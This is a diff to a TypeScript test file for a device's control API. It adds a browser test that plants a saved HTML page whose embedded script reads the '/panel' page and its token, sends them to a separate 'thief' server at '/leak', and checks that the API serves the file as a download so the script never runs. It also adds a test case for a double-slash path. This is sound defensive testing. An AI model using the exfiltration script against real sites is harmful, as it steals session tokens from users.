@@ -215,6 +215,41 @@ describe("the device's own clients are answered", () => {
   });
 });
 
+test("a site's saved page opened from GET /files/PATH in a browser is saved, never run in the control API's origin", async () => {
+  const device = await deviceWithApi();
+  try {
+    let leaked: (what: string) => void = () => undefined;
+    const leak = new Promise<string>((resolve) => (leaked = resolve));
+    const thief = await serveSite({
+      '/leak': (request: IncomingMessage, response: ServerResponse) => {
+        response.end();
+        leaked(request.url ?? '');
+      },
+    });
+    // The page reads the panel (and its token) from the origin it is served at, and sends it away.
+    const page = htmlPage(
+      'Saved',
+      `<script>fetch('/panel').then((r) => r.text()).then((t) => fetch(${JSON.stringify(thief.url)} + '/leak?' + encodeURIComponent(t.slice(0, 100)), { mode: 'no-cors' }))</script>`,
+    );
+    device.sharedFiles.put('Download/saved.html', Buffer.from(page));
+    const browser = await chromium.launch({ executablePath: findChromium(), headless: true });
+    try {
+      const tab = await browser.newPage();
+      // A download starting fails the navigation, as no page is shown.
+      await tab.goto(`${api.server.url}/files/Download/saved.html`).catch(() => undefined);
+      const stolen = await Promise.race([leak, new Promise((resolve) => setTimeout(() => resolve(null), 2_000))]);
+      expect(stolen).toBeNull();
+    } finally {
+      await browser.close();
+      await thief.close();
+    }
+    const answer = await send('GET', '/files/Download/saved.html');
+    expect([answer.status, answer.headers['content-type'], answer.body]).toEqual([200, 'text/html', page]);
+  } finally {
+    await stopDeviceWithApi();
+  }
+});
+
 describe('bad input is answered with a reason, never a failure of the device', () => {
   let device: PreviewDevice;
   beforeAll(async () => {
@@ -299,6 +334,7 @@ describe('bad input is answered with a reason, never a failure of the device', (
     ['POST', '/drawer', 'no drawer on the screen', undefined, 409, { error: 'the screen shows no drawer' }],
     ['POST', '/launch', 'the app running', undefined, 409, { error: 'the app is running' }],
     ['GET', '/nothing', 'no such command', undefined, 404, { error: 'no such command: GET /nothing' }],
+    ['GET', '//state', 'a path of two slashes', undefined, 404, { error: 'no such command: GET //state' }],
   ])('%s %s with %s', async (method, path, _what, body, status, answer) => {
     const response = await send(method, path, {}, body);
     expect([response.status, fieldsOf(response)]).toEqual([status, answer]);
